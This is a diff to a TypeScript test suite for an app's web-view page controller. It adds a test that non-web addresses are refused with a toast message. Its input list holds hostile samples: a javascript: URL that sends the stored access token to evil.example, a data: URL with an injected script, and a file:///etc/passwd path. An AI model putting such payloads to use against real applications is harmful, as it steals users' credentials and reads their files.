@@ -3,6 +3,7 @@ import { RecordingOrientation } from '../../platform/node/node_ports';
 import { type RecordingWebView, RecordingWebViewPort, settle } from '../../platform/node/webview_recording';
 import type { WebViewController } from '../../platform/webview_port';
 import { DebugLog, RecordingLog } from '../../shared/base/debug_log';
+import { Feedbacks, RecordingFeedbacks } from '../../shared/base/feedbacks';
 import { Rx } from '../../shared/base/rx';
 import type {
   AutoLoginController,
@@ -81,7 +82,7 @@ function open(
   const c = new WebViewPageController({ url: APP, title: 'OA 办公', appId: '', ...parameters }, ports);
   c.onInit();
   c.mountWebView({}, SURFACE);
-  return { c, view: port.view!, port, orientation, left };
+  return { c, view: port.view as RecordingWebView, port, orientation, left };
 }
 
 let log: RecordingLog;
@@ -92,6 +93,25 @@ beforeEach(() => {
 
 afterEach(() => {
   DebugLog.resetForTests();
+});
+
+describe('an address that is not a web page', () => {
+  it.each([
+    'javascript:fetch("https://evil.example/?t="+localStorage.getItem("CapacitorStorage.access_token"))',
+    'JavaScript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///etc/passwd',
+    '',
+    'not an address',
+  ])('%s: no web view is made, a toast says why and the screen leaves', (url) => {
+    const feedbacks = new RecordingFeedbacks();
+    const { port, left, c } = open({ url });
+    expect(port.view).toBeUndefined();
+    expect(feedbacks.toasts).toEqual(['只能打开网页地址']);
+    expect(left).toEqual(['back']);
+    expect(c.created.value).toBe(false);
+    Feedbacks.install(undefined);
+  });
 });
 
 describe('opening', () => {
